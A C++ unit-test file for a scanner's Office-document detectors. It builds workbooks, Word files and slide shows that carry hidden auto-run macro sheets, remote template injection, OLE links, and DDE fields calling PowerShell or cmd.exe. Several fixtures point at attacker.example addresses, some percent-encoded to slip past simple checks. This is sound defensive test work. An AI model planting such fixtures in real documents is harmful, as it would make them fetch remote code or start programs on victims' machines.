// The OOXML detectors on packages assembled with Python's zipfile, most of
// them the Office-written samples with one part changed.
#include <gtest/gtest.h>

#include <functional>

#include "ext_scan_clean/ext_scan_clean.h"
#include "tests/cfb_builder.h"
#include "tests/equation_workbook.h"
#include "tests/package_builder.h"

namespace sifter::ext_scan_clean {
namespace {

namespace t = sifter::testing;
using t::ContentTypesWith;
using t::Override;
using t::Part;
using t::Rel;
using t::RelationshipsWith;

// Carries a scan's outcome out of the two helpers below in plain values, so a test can compare it
// without touching a result object that may hold an error. A failed scan fills error and leaves id
// 0 and name empty. A scan that ran leaves error empty, and then id 0 with an empty name means no
// hit.
struct Scanned {
  std::string error;
  uint32_t id = 0;
  std::string name;
};

// As a scan leaves it: the file open.
scanclean::CONTEXT contextFor(const std::string& path) {
  // EXPECT_TRUE records a failure but does not leave the function, so the reader is moved in under
  // its own check. If the file does not open, the context still goes back with the path set and
  // the reader as constructed.
  scanclean::CONTEXT ctx;
  ctx.Filename = path;
  auto opened = common::File::Open(path);
  EXPECT_TRUE(opened.ok()) << opened.errorText();
  if (opened) ctx.Reader = std::move(*opened);
  return ctx;
}

// With `contentTypes`, the package as one whose content types are those
// and that has no macro sheet by content type or relationship either.
Scanned autoRun(const std::string& path, const std::string* contentTypes = nullptr) {
  // The package is read from the path here, and contextFor opens the same file again for the
  // detector, so both handles are in use at once. A path that fails to open ends in "no package",
  // which makes the caller's check of the error fail too.
  auto pkg = openxml::InitOpenXmlFile(path);
  EXPECT_TRUE(pkg.ok()) << pkg.errorText();
  if (!pkg) return Scanned{"no package", 0, ""};
  if (contentTypes) {
    // Both changes come after the package has been read, so the file on disk stays the same and
    // just the detector's view of it differs. Replacing the content types alone would not do:
    // MacroSheetParts could still name the macro sheet.
    pkg->ContentTypesText = *contentTypes;
    pkg->MacroSheetParts.clear();
  }
  auto r = ScanOoXMLMacroSheetsAutoRun(contextFor(path), *pkg);
  if (!r) return Scanned{r.errorText(), 0, ""};
  return {"", r->ExtendVirusID, r->VirusName};
}

// Counterpart of autoRun for the other detector, with the same three outcomes: no package, an
// error text, or id and name. The detector takes a pointer, since it also accepts null, which
// WithoutAPackage tests.
Scanned attack(const std::string& path) {
  auto pkg = openxml::InitOpenXmlFile(path);
  EXPECT_TRUE(pkg.ok()) << pkg.errorText();
  if (!pkg) return Scanned{"no package", 0, ""};
  // &*pkg points at the package held inside the result, so pkg keeps ownership and must outlive
  // the call, as it does here.
  auto r = ScanOoxmlExtendAttack(contextFor(path), &*pkg);
  if (!r) return Scanned{r.errorText(), 0, ""};
  return {"", r->ExtendVirusID, r->VirusName};
}

// The Excel 4.0 sample with its workbook part and workbook relationships
// edited by text replacement.
std::string workbook(const t::TempDir& dir, const std::vector<std::pair<std::string, std::string>>& edits,
                     const std::vector<std::pair<std::string, std::string>>& relEdits = {}) {
  const std::string base = t::OpenXMLTestData("excel4_sample_macro.xlsm");
  std::string wb = t::ReadPart(base, "xl/workbook.xml");
  // Edits run in order, each on the text the one before it left, and ReplaceAll changes whatever
  // matches. The check catches a sample or an earlier edit that no longer holds the expected text.
  // Without it, a case that expects no hit could pass on a workbook that was never changed.
  for (const auto& [from, to] : edits) {
    EXPECT_TRUE(common::Contains(wb, from)) << from;
    wb = common::ReplaceAll(wb, from, to);
  }
  std::string rels = t::ReadPart(base, "xl/_rels/workbook.xml.rels");
  // A relationship edit that matches nothing leaves the text as it was and reports no failure, so
  // compare the search text with the sample's relationships when you add one.
  for (const auto& [from, to] : relEdits) rels = common::ReplaceAll(rels, from, to);
  const std::string path = dir / "wb.xlsm";
  // The path is the same on each call, so two workbooks in one temporary directory would overwrite
  // each other. The tests make a new directory for each workbook they build.
  t::BuildPackage(path, {base, {}, {Part("xl/workbook.xml", wb), Part("xl/_rels/workbook.xml.rels", rels)}});
  return path;
}

// The first text must match the sample's sheet element to the letter. Cases that want another
// element in that place pair kHide.first with their own replacement. The word "hidden" stands once
// in the second text, which is what lets ReplaceAll turn it into "veryHidden" or "HIDDEN".
const std::pair<std::string, std::string> kHide = {
    "<sheet name=\"Macro1\" sheetId=\"2\" r:id=\"rId1\"/>",
    "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>"};
// Gives an edit that swaps the sample's one Auto_Open name for another name and reference. The
// name goes in unescaped, so it may carry markup: the case with a second name passes text that
// closes the first definedName and opens an Auto_Close one, which yields two elements that both
// refer to Macro1!$A$1.
std::pair<std::string, std::string> nameAs(const std::string& name, const std::string& ref = "Macro1!$A$1") {
  return {"<definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName>",
          "<definedName name=\"" + name + "\">" + ref + "</definedName>"};
}

// The sample as it stands gives no hit, and kHide alone turns it into one, so a case shows what
// its further edits add or take away. Together the cases demand a sheet that is hidden in some
// way, a built-in auto-run name, a reference that names that sheet, and a relationship that leads
// to a macro sheet.
TEST(MacroSheetAutoRun, WhatStartsAHiddenMacroSheet) {
  const std::string heuristic = HeuristicVirusName();
  // The edits change xl/workbook.xml and the relEdits its relationships. An empty list leaves that
  // part as the sample has it.
  struct Case {
    const char* what;
    std::vector<std::pair<std::string, std::string>> edits;
    std::vector<std::pair<std::string, std::string>> relEdits;
    bool hit;
  } cases[] = {
      {"hidden macro sheet with Auto_Open", {kHide}, {}, true},
      {"the sheet visible, as Excel wrote it", {}, {}, false},
      {"the sheet very hidden", {{kHide.first, common::ReplaceAll(kHide.second, "hidden", "veryHidden")}}, {}, true},
      {"the state in capitals", {{kHide.first, common::ReplaceAll(kHide.second, "hidden", "HIDDEN")}}, {}, true},
      {"Auto_Open without _xlnm.", {kHide, nameAs("Auto_Open")}, {}, false},
      {"the name in capitals", {kHide, nameAs("_XLNM.AUTO_OPEN")}, {}, true},
      {"Auto_Close", {kHide, nameAs("_xlnm.Auto_Close")}, {}, true},
      {"Auto_Activate", {kHide, nameAs("_xlnm.auto_activate")}, {}, true},
      {"Auto_Deactivate", {kHide, nameAs("_xlnm.Auto_Deactivate")}, {}, true},
      {"another built-in name", {kHide, nameAs("_xlnm.Print_Area")}, {}, false},
      {"a reference without a sheet", {kHide, nameAs("_xlnm.Auto_Open", "$A$1")}, {}, false},
      {"a quoted sheet name",
       {{kHide.first, "<sheet name=\"Macro 1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>"},
        nameAs("_xlnm.Auto_Open", "'Macro 1'!$A$1")},
       {},
       true},
      // Excel's sheet names are the same in any letter case.
      {"the reference's sheet in capitals", {kHide, nameAs("_xlnm.Auto_Open", "MACRO1!$A$1")}, {}, true},
      {"a quoted reference that does not end", {kHide, nameAs("_xlnm.Auto_Open", "'Macro1!$A$1")}, {}, false},
      {"an auto-run name inside another name", {kHide, nameAs("_xlnm.XAuto_Open")}, {}, false},
      {"no definedNames element",
       {kHide, {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>", ""}},
       {},
       false},
      {"a worksheet, not a macro sheet",
       {kHide},
       {{"http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet\" Target=\"macrosheets/sheet1.xml",
         "http://schemas.openxmlformats.org/officeDocument/2006/relationships/worksheet\" "
         "Target=\"worksheets/sheet2.xml"}},
       false},
      // The relationship's type says it leads to a macro sheet, and
      // LibreOffice follows an absolute target to it.
      {"an absolute target",
       {kHide},
       {{"Target=\"macrosheets/sheet1.xml\"", "Target=\"/xl/macrosheets/sheet1.xml\""}},
       true},
      {"a second name for the same sheet comes too late to matter",
       {kHide, nameAs("_xlnm.Auto_Open\">Macro1!$A$1</definedName><definedName name=\"_xlnm.Auto_Close")},
       {},
       true},
      // The lists by their namespace, whatever the prefix.
      {"prefixed workbook elements",
       {kHide, {"<sheets>", "<x:sheets xmlns:x=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\">"},
        {"</sheets>", "</x:sheets>"}},
       {},
       true},
      {"workbook elements of another namespace",
       {kHide, {"<sheets>", "<x:sheets xmlns:x=\"urn:other\">"}, {"</sheets>", "</x:sheets>"}},
       {},
       false},
      // Sheets of one name: the first hidden one's relationship decides.
      {"a hidden worksheet of the same name before the macro sheet",
       {{kHide.first, "<sheet name=\"Macro1\" sheetId=\"3\" state=\"hidden\" r:id=\"rId2\"/>" + kHide.second}},
       {},
       false},
      {"a hidden macro sheet of the same name before a worksheet",
       {{kHide.first, kHide.second + "<sheet name=\"Macro1\" sheetId=\"3\" state=\"hidden\" r:id=\"rId2\"/>"}},
       {},
       true},
      // A worksheet's relationship that leads to a macro sheet's part: one
      // the content types name, and one that a later relationship of a
      // macro sheet's type leads to.
      {"a worksheet's relationship to the macro sheet's part",
       {kHide},
       {{"xlMacrosheet\" Target=\"macrosheets/sheet1.xml\"", "worksheet\" Target=\"/xl/macrosheets/sheet1.xml\""}},
       true},
      {"a worksheet's relationship to a part that a later one relates as a macro sheet",
       {{"<sheet name=\"Sheet1\" sheetId=\"1\" r:id=\"rId2\"/>", "<sheet name=\"Sheet1\" sheetId=\"1\" state=\"hidden\" r:id=\"rId2\"/>"},
        nameAs("_xlnm.Auto_Open", "Sheet1!$A$1")},
       {{"<Relationship Id=\"rId4\"",
         "<Relationship Id=\"rId9\" Type=\"http://schemas.microsoft.com/office/2006/relationships/xlMacrosheet\" "
         "Target=\"worksheets/sheet1.xml\"/><Relationship Id=\"rId4\""}},
       true},
  };
  for (const Case& c : cases) {
    // The table is walked by one loop, so without this trace a failure would show the line of the
    // check but not which case broke.
    SCOPED_TRACE(c.what);
    t::TempDir dir;
    Scanned s = autoRun(workbook(dir, c.edits, c.relEdits));
    // Checked apart from the verdict, because a scan that fails also comes back with id 0 and an
    // empty name and would otherwise pass for a case that expects no hit.
    EXPECT_EQ(s.error, "");
    if (c.hit) {
      EXPECT_EQ(s.id, scanclean::kFinderHeuristic);
      EXPECT_EQ(s.name, heuristic);
    } else {
      EXPECT_EQ(s.id, 0u);
      EXPECT_EQ(s.name, "");
    }
  }
}

// What Excel starts by itself, in the shapes of the campaigns that use
// it: a sheet hidden or very hidden, a built-in name that begins with an
// auto-run name (anything may follow it), the sheet's name as a reference
// writes it (quoted, a quote in it doubled) and the macro sheet's part
// wherever its relationship leads. A visible macro sheet is the user's to
// see and starts nothing the detector names.
TEST(MacroSheetAutoRun, WhatExcelStartsInEveryShape) {
  const std::string heuristic = HeuristicVirusName();
  // The name is what the sheet element holds and the reference is what the defined name holds. The
  // two must mean the same sheet, or a hidden one would not be found.
  struct Sheet {
    const char* what;
    std::string name, reference;
  };
  // The second sheet strains the reading of a reference. Its name 7Qq'Tfk 3u! is written '7Qq''Tfk
  // 3u!', so the doubled quote must become one again, and the name's own exclamation mark must not
  // be taken for the one that separates sheet from cell, which follows the closing quote.
  const Sheet sheets[] = {{"plain sheet", "Macro1", "Macro1!$A$1"},
                          {"quoted sheet", "7Qq'Tfk 3u!", "'7Qq''Tfk 3u!'!$GW$49076"}};
  // Three states, two names, two sheets and two part paths make 24 workbooks, of which the 16
  // hidden or very hidden ones must hit and the 8 visible ones must not. The path
  // worksheets/hQXpu.xml shows that neither folder nor file name may decide what a macro sheet is.
  for (const char* state : {"", "hidden", "veryHidden"})
    for (const char* name : {"_xlnm.Auto_Open", "_xlnm.Auto_openhQXpu"})
      for (const Sheet& sheet : sheets)
        for (const char* part : {"macrosheets/sheet1.xml", "worksheets/hQXpu.xml"}) {
          // The visible state is an empty string, as the workbook builder takes it, so the trace
          // puts a word in its place.
          SCOPED_TRACE(std::string(*state ? state : "visible") + ", " + name + ", " + sheet.what + ", " + part);
          t::TempDir dir;
          const std::string path = dir / "wb.xlsm";
          t::BuildMacroSheetWorkbook(path, {state, name, sheet.name, sheet.reference, part});
          const Scanned s = autoRun(path);
          EXPECT_EQ(s.error, "");
          // *state is the first character of the state: the terminating zero for a visible sheet,
          // which selects id 0, and a letter for the other two, which selects the heuristic
          // finder.
          EXPECT_EQ(s.id, *state ? scanclean::kFinderHeuristic : 0u);
          EXPECT_EQ(s.name, *state ? heuristic : "");
        }
}

// Scans one file twice. The first scan must hit, and the test stops there if it does not, since a
// zero from the second would then say nothing about the content types.
TEST(MacroSheetAutoRun, ContentTypesDecideWhetherThePackageIsOpened) {
  t::TempDir dir;
  const std::string path = workbook(dir, {kHide});
  ASSERT_EQ(autoRun(path).id, scanclean::kFinderHeuristic);
  // A well-formed list that declares no part at all. The helper also empties MacroSheetParts, so
  // nothing is left that points to a macro sheet, though the hidden sheet and its Auto_Open name
  // are still in the file.
  const std::string without = "<Types/>";
  EXPECT_EQ(autoRun(path, &without).id, 0u);
}

// A workbook whose sheets or names cannot be parsed must come back as an error and not as a scan
// without a hit. The third case has the same sheet damage as the second and must give the same
// error, which shows that the sheets are parsed before the defined names and that the first
// failure ends the scan.
TEST(MacroSheetAutoRun, FragmentsThatDoNotParseAreErrors) {
  struct Case {
    const char* what;
    std::vector<std::pair<std::string, std::string>> edits;
    // Compared in full, with the position. The column depends on the sample's own text and on the
    // length of the edits ahead of the break, so a new sample or a longer edit moves these
    // numbers.
    std::string error;
  } cases[] = {
      {"definedNames end before its start",
       {kHide,
        {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>",
         "</definedNames><definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName>"}},
       "mismatched tag at line 2, column 1523"},
      {"a broken sheet element",
       {{kHide.first, "<sheet name=\"Macro1\" <r:id=\"rId1\"/>"}},
       "not well-formed (invalid token) at line 2, column 1426"},
      {"both broken: the sheets come first",
       {{kHide.first, "<sheet name=\"Macro1\" <r:id=\"rId1\"/>"},
        {"<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedName></definedNames>",
         "<definedNames><definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</definedNames>"}},
       "not well-formed (invalid token) at line 2, column 1426"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    t::TempDir dir;
    EXPECT_EQ(autoRun(workbook(dir, c.edits)).error, c.error);
  }
}

// ---------------------------------------------------------------------------
// Extended attacks.

const char* kAttached = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate";
const char* kFrame = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/frame";
// Under this type the web targets in LinksAndFields are hits. The same kind of target under
// kExternalLink, which an ordinary link between workbooks has, is not.
const char* kOleObject = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/oleObject";
const char* kExternalLink = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/externalLinkPath";

// Builds a Word package from the given parts and supplies what they lack: the content types come
// first, and a plain document is added unless a part is named exactly word/document.xml. The
// content types get an Override for the document alone, so the tests' settings and embedded
// objects are not declared there.
std::string docx(const t::TempDir& dir, std::vector<t::PkgMember> parts) {
  std::vector<t::PkgMember> members = {
      Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain())))};
  bool document = false;
  for (t::PkgMember& p : parts) {
    // The name must be read before the move on the next line, which leaves p with no content to
    // rely on. The parts were passed by value, so the moves do not touch the caller's table of
    // cases.
    document = document || p.name == "word/document.xml";
    members.push_back(std::move(p));
  }
  if (!document) members.push_back(Part("word/document.xml", t::WordDocument(t::WordParagraph("Hello"))));
  const std::string path = dir / "a.docx";
  t::BuildPackage(path, {"", {}, members});
  return path;
}

// The namespaces Word declares on its settings.
std::string wr() {
  // Attributes to be set inside a start tag, with no blank at either end, so the caller writes the
  // blank before them. Without these declarations the prefixes w and r in the test's markup would
  // be unbound.
  return "xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\" "
         "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"";
}

// Puts the element below the settings root, after a sibling. The place matters: a case that makes
// w:attachedTemplate the root itself does without this helper and expects no hit.
std::string settingsWith(const std::string& element) {
  return t::XmlDecl() + "<w:settings " + wr() + "><w:zoom w:percent=\"100\"/>" + element +
         "</w:settings>";
}

// The relationships part belongs to word/settings.xml by its name, so the ids in it are the ones
// that the r:id attributes in the settings refer to. A case can set the two apart by giving them
// different ids.
std::vector<t::PkgMember> templateParts(const std::string& rels, const std::string& settings) {
  return {Part("word/_rels/settings.xml.rels", RelationshipsWith(rels)), Part("word/settings.xml", settings)};
}

// A hit needs two parts to agree: a relationship with a suspicious target and an element in the
// settings that uses its id. A remote target is enough by itself, while a local one must have a
// macro template's extension. Targets are judged after decoding: dot%6D becomes dotm and hits, and
// %66ile becomes file, so normal.dotx stays a local template without macros.
TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
  const std::string http = "http://attacker.example/t.dotm";
  // An attached template at `target`, named by the settings.
  auto attached = [](const std::string& target) {
    // With one relationship and an element that uses its id, the target is all that varies between
    // the cases built this way.
    return templateParts(Rel("rId1", kAttached, target, "External"),
                         settingsWith("<w:attachedTemplate r:id=\"rId1\"/>"));
  };
  struct Case {
    const char* what;
    std::vector<t::PkgMember> parts;
    // The name expected from the detector, empty where there must be no hit. The expected id
    // follows from it in the loop below.
    std::string name;
  } cases[] = {
      {"remote template referenced from the settings", attached(http), "MSWord.TemplateInjection.a"},
      {"a local template without macros", attached("file:///C:/T/normal.dotx"), ""},
      {"a local template with macros", attached("FILE:///C:/T/evil.DOTM"), "MSWord.TemplateInjection.a"},
      // Targets as Word resolves them, percent-decoded.
      {"a remote template, percent-encoded", attached("%68ttp://attacker.example/t.dotm"),
       "MSWord.TemplateInjection.a"},
      {"a local template with macros, its extension percent-encoded", attached("file:///C:/T/evil.dot%6D"),
       "MSWord.TemplateInjection.a"},
      {"a local template without macros, its scheme percent-encoded", attached("%66ile:///C:/T/normal.dotx"), ""},
      {"the template not referenced",
       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
       ""},
      {"only the first template relationship counts",
       templateParts(Rel("rId1", kAttached, http, "External") + Rel("rId2", kAttached, http, "External"),
                     settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
       ""},
      {"an id is found as a substring",
       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId10\"/>")),
       "MSWord.TemplateInjection.a"},
      {"the id after the element's end",
       templateParts(Rel("rId1", kAttached, http, "External"),
                     settingsWith("<w:attachedTemplate/><w:x r:id=\"rId1\"/>")),
       ""},
      {"the element as the settings' root",
       templateParts(Rel("rId1", kAttached, http, "External"), "<w:attachedTemplate " + wr() + " r:id=\"rId1\"/>"), ""},
      {"no settings part",
       {Part("word/_rels/settings.xml.rels", RelationshipsWith(Rel("rId1", kAttached, http, "External")))},
       ""},
      {"a frameset page from the web",
       {Part("word/_rels/webSettings.xml.rels",
             RelationshipsWith(Rel("rId1", kFrame, "http://attacker.example/f.html", "External"))),
        Part("word/webSettings.xml",
             t::XmlDecl() +
                 "<w:webSettings " + wr() + "><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
                 "</w:frame></w:frameset></w:webSettings>")},
       "MSWord.Framesetolelink.a"},
      // Judged as the same page unencoded.
      {"a frameset page on the local disk, its scheme percent-encoded",
       {Part("word/_rels/webSettings.xml.rels",
             RelationshipsWith(Rel("rId1", kFrame, "%66ile:///C:/T/f.html", "External"))),
        Part("word/webSettings.xml",
             t::XmlDecl() +
                 "<w:webSettings " + wr() + "><w:frameset><w:frame><w:sourceFileName r:id=\"rId1\"/>"
                 "</w:frame></w:frameset></w:webSettings>")},
       ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    t::TempDir dir;
    Scanned s = attack(docx(dir, c.parts));
    EXPECT_EQ(s.error, "");
    EXPECT_EQ(s.name, c.name);
    EXPECT_EQ(s.id, c.name.empty() ? 0u : scanclean::kFinderOOXMLExtendAttack);
  }
}

// The names of the detectors whose names are kept scrambled, as they must
// come out (a changed scrambled byte shows here).
const std::string kOleLinkName = "MSOffice.RemoteOLELink.gen";
const std::string kDDELinkName = "MSExcel.DDEShell.a";
const std::string kDDEAutoName = "MSWord.DDEAuto.a";
const std::string kEquationName = "MSOffice.CVE-2017-11882";

TEST(OoxmlExtendAttack, ScrambledNamesHaveTheirLengths) {
  EXPECT_EQ(kOleLinkName.size(), 26u);
  EXPECT_EQ(kDDELinkName.size(), 18u);
  EXPECT_EQ(kDDEAutoName.size(), 16u);
  EXPECT_EQ(kEquationName.size(), 23u);
}

// The workbook part is an empty element and has no relationships of its own, so nothing in it
// leads to the parts a case adds. A hit therefore means that the detector found the external link
// part by its name in the package.
std::string workbookWith(const t::TempDir& dir, const std::vector<t::PkgMember>& parts) {
  const std::string path = dir / "l.xlsx";
  std::vector<t::PkgMember> members = {
      Part("[Content_Types].xml", ContentTypesWith(Override("/xl/workbook.xml", t::ExcelMain()))),
      Part("xl/workbook.xml", "<workbook/>")};
  members.insert(members.end(), parts.begin(), parts.end());
  t::BuildPackage(path, {"", {}, members});
  return path;
}

// Both values go into double-quoted attributes as they are, so the caller must write them as XML:
// a quote as &quot;, for instance, since a bare one would end the attribute. This also lets a case
// pass character references on to the parser.
std::string externalLink(const std::string& service, const std::string& topic) {
  return t::XmlDecl() +
         "<externalLink xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\"><ddeLink ddeService=\"" +
         service + "\" ddeTopic=\"" + topic + "\"/></externalLink>";
}

// A document whose DDEAUTO field begins a few bytes before 64 KiB (where
// a reader of 64 KiB pieces cuts it), or whose field code holds 100,000
// blanks there.
std::string fieldAcrossPieces(bool blanks) {
  // The 100,000 blanks stand inside the start tag, between the element's name and its attribute,
  // where XML allows any number of them. They are longer than a 64 KiB piece, so the tag cannot
  // end in the piece it begins in.
  const std::string field = std::string("<w:r><w:instrText") + (blanks ? std::string(100000, ' ') : " ") +
                            "xml:space=\"preserve\"> DDEAUTO c:\\windows\\system32\\cmd.exe </w:instrText></w:r>";
  std::string doc = t::WordDocument("<w:p><w:r><w:t>@</w:t></w:r>" + field + "</w:p>");
  // The @ marks the place for the filler. It stands before the field, so the distance to the field
  // is positive, and it must be the first @ in the document, as find stops there.
  const size_t at = doc.find('@');
  const size_t cut = doc.find(blanks ? "<w:instrText" : "DDEAUTO") - at;
  // Replaces the @ by as many x as bring the searched text to offset 65533, three bytes before the
  // 65536 boundary. With the @ at 300 and the field 60 further on, that is 65174 letters, and the
  // field then starts at 300 + 65174 + 59 = 65533. So "DDE" ends one piece and "AUTO" begins the
  // next, or "<w:" and "instrText" in the form with blanks.
  doc.replace(at, 1, std::string(65536 - 3 - at - cut + 1, 'x'));
  return doc;
}

// Characters of a comment that are nearly its end: "-" and a blank, since
// a comment holds no "--".
std::string dashes(size_t n) {
  std::string out;
  while (out.size() < n) out += "- ";
  // The text grows by two characters at a time, so an odd length is rounded up: 3 gives "- - ". It
  // ends in a blank, so a comment's end can follow without making three hyphens in a row.
  return out;
}

// An ASCII text in UTF-16 (little-endian), with its byte order mark or not.
std::string utf16(const std::string& ascii, bool bom) {
  // Suits ASCII alone, because the second byte of each unit is always zero. That byte is appended
  // as a character, as the string literal "\0" would count as empty and add nothing.
  std::string out = bom ? "\xFF\xFE" : "";
  for (char c : ascii) {
    out += c;
    out += '\0';
  }
  return out;
}

// A slide show (.ppsx) whose slide holds an OLE object linked to `target`,
// shown and activated by its verb as the show starts.
std::string slideShow(const t::TempDir& dir, const std::string& target) {
  // Two ids must match for the show to mean anything: r:id rId1 on the object leads to the
  // relationship with the target, and spid 4 in the timing names the shape with id 4, whose verb
  // is run. The target goes into the relationship as given, percent signs included.
  const std::string path = dir / "show.ppsx";
  const std::string p = "http://schemas.openxmlformats.org/presentationml/2006/main";
  t::BuildPackage(
      path,
      {"",
       {},
       {Part("[Content_Types].xml",
             ContentTypesWith(Override("/ppt/presentation.xml",
                                       "application/vnd.openxmlformats-officedocument.presentationml.slideshow.main+xml") +
                              Override("/ppt/slides/slide1.xml",
                                       "application/vnd.openxmlformats-officedocument.presentationml.slide+xml"))),
        Part("ppt/presentation.xml", t::XmlDecl() + "<p:presentation xmlns:p=\"" + p + "\"/>"),
        Part("ppt/slides/slide1.xml",
             t::XmlDecl() + "<p:sld xmlns:p=\"" + p +
                 "\" xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><p:cSld><p:spTree>"
                 "<p:graphicFrame><p:nvGraphicFramePr><p:cNvPr id=\"4\" name=\"Object 3\"/></p:nvGraphicFramePr>"
                 "<a:graphic xmlns:a=\"http://schemas.openxmlformats.org/drawingml/2006/main\"><a:graphicData>"
                 "<p:oleObj r:id=\"rId1\" progId=\"\"><p:link updateAutomatic=\"1\"/></p:oleObj></a:graphicData>"
                 "</a:graphic></p:graphicFrame></p:spTree></p:cSld><p:timing><p:tnLst><p:par><p:cTn id=\"1\">"
                 "<p:childTnLst><p:cmd type=\"verb\" cmd=\"0\"><p:cBhvr><p:cTn id=\"2\" dur=\"1\">"
                 "<p:stCondLst><p:cond delay=\"0\"/></p:stCondLst></p:cTn><p:tgtEl><p:spTgt spid=\"4\"/></p:tgtEl>"
                 "</p:cBhvr></p:cmd></p:childTnLst></p:cTn></p:par></p:tnLst></p:timing></p:sld>"),
        Part("ppt/slides/_rels/slide1.xml.rels", RelationshipsWith(Rel("rId1", kOleObject, target, "External")))}});
  return path;
}

TEST(OoxmlExtendAttack, LinksAndFields) {
  struct Case {
    const char* what;
    // A function and not a path, because the package can be built only once the loop has made the
    // case's own directory. Cases that scan a shared sample ignore the directory and return the
    // sample's path.
    std::function<std::string(const t::TempDir&)> make;
    std::string name;
  } cases[] = {
      {"Word's OLE object linked to an https document",
       [](const t::TempDir&) { return t::OpenXMLTestData("sample_with_external_link_to_doc.docx"); }, kOleLinkName},
      {"a workbook's external link to an encoded web address",
       [](const t::TempDir& d) {
         return workbookWith(
             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
                      RelationshipsWith(Rel("rId1", kOleObject, "HTTPS%3A//attacker.example/x.doc", "External")))});
       },
       kOleLinkName},
      {"a workbook's external link whose type is written with character references",
       [](const t::TempDir& d) {
         // &#111; is o and &#x4F; is O, so the type reads oleObject once the XML is parsed. A
         // search of the raw text for the type would not find it.
         return workbookWith(
             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
                      RelationshipsWith(Rel("rId1",
                                            "http://schemas.openxmlformats.org/officeDocument/2006/relationships/&#111;le&#x4F;bject",
                                            "https://attacker.example/x.doc", "External")))});
       },
       kOleLinkName},
      {"Word's OLE link in relationships written in UTF-16 with a byte order mark",
       [](const t::TempDir& d) {
         // The substr drops the usual declaration from the front of the relationships, because a
         // text stored in UTF-16 must not declare another encoding. The document itself is empty
         // and does not use rId1, so the relationship alone must bring the hit.
         const std::string path = d / "u.docx";
         t::BuildPackage(path, {"",
                                {},
                                {Part("[Content_Types].xml", ContentTypesWith(Override("/word/document.xml", t::WordMain()))),
                                 Part("word/document.xml", t::WordDocument("")),
                                 Part("word/_rels/document.xml.rels",
                                      utf16("<?xml version=\"1.0\" encoding=\"UTF-16\"?>" +
                                                RelationshipsWith(Rel("rId1", kOleObject, "https://attacker.example/x.doc",
                                                                      "External")).substr(t::XmlDecl().size()),
                                            true))}});
         return path;
       },
       kOleLinkName},
      {"a workbook's external link in UTF-16 without a byte order mark",
       [](const t::TempDir& d) {
         // Without the mark, the parser has to tell the encoding from the first bytes, a "<"
         // followed by a zero byte, before it can read the declaration that names it.
         return workbookWith(
             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
                      utf16("<?xml version=\"1.0\" encoding=\"UTF-16\"?>" +
                                RelationshipsWith(Rel("rId1", kOleObject, "https://attacker.example/x.doc", "External"))
                                    .substr(t::XmlDecl().size()),
                            false))});
       },
       kOleLinkName},
      // A slide show starts on opening, and Office fetches the link's
      // target percent-decoded.
      {"a slide show's OLE link to a percent-encoded web address",
       [](const t::TempDir& d) { return slideShow(d, "%68ttp://attacker.example/x.sct"); }, kOleLinkName},
      {"a slide show's OLE link to a percent-encoded scriptlet address",
       [](const t::TempDir& d) { return slideShow(d, "%73cript:%68ttp%3A//attacker.example/x.sct"); }, kOleLinkName},
      {"a slide show's OLE link to a percent-encoded share",
       [](const t::TempDir& d) { return slideShow(d, "%66ile://srv/share/x.sct"); }, ""},
      {"a slide's OLE object linked to a share",
       [](const t::TempDir& d) {
         // The file name holds "http", but the scheme is file. The case fails if the web address
         // is looked for anywhere in the target and not at its start.
         const std::string path = d / "s.pptx";
         t::BuildPackage(path, {"",
                                {},
                                {Part("[Content_Types].xml", ContentTypesWith(Override("/ppt/presentation.xml", "p"))),
                                 Part("ppt/slides/_rels/slide1.xml.rels",
                                      RelationshipsWith(Rel("rId1", kOleObject, "file://srv/share/http.doc")))}});
         return path;
       },
       ""},
      {"a link that is no OLE object",
       [](const t::TempDir& d) {
         return workbookWith(
             d, {Part("xl/externalLinks/_rels/externalLink1.xml.rels",
                      RelationshipsWith(Rel("rId1", kExternalLink, "http://example.com/book.xlsx", "External")))});
       },
       ""},
      {"DDE to cmd",
       [](const t::TempDir& d) {
         // The topic names a program, as in the powershell case that follows, yet cmd as the
         // service gives no hit. So the service decides as well as the topic.
         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml", externalLink("cmd", "/c calc.exe"))});
       },
       ""},
      {"DDE to powershell starting a program",
       [](const t::TempDir& d) {
         // The blanks around the service and the mixed case in both values must make no difference
         // to the match.
         return workbookWith(d, {Part("xl/externalLinks/externalLink1.xml",
                                      externalLink(" PowerShell ", "-c start C:\\x\\payload.EXE"))});
       },
       kDDELinkName},
      {"DDE to a program without a program as topic",
       [](const t::TempDir& d) {
         return workbookWith(d,
                             {Part("xl/externalLinks/externalLink1.xml", externalLink("c:\\w\\mshta.exe", "/c note"))});
       },
       ""},
      {"DDE to a program with a web address",
       [](const t::TempDir& d) {
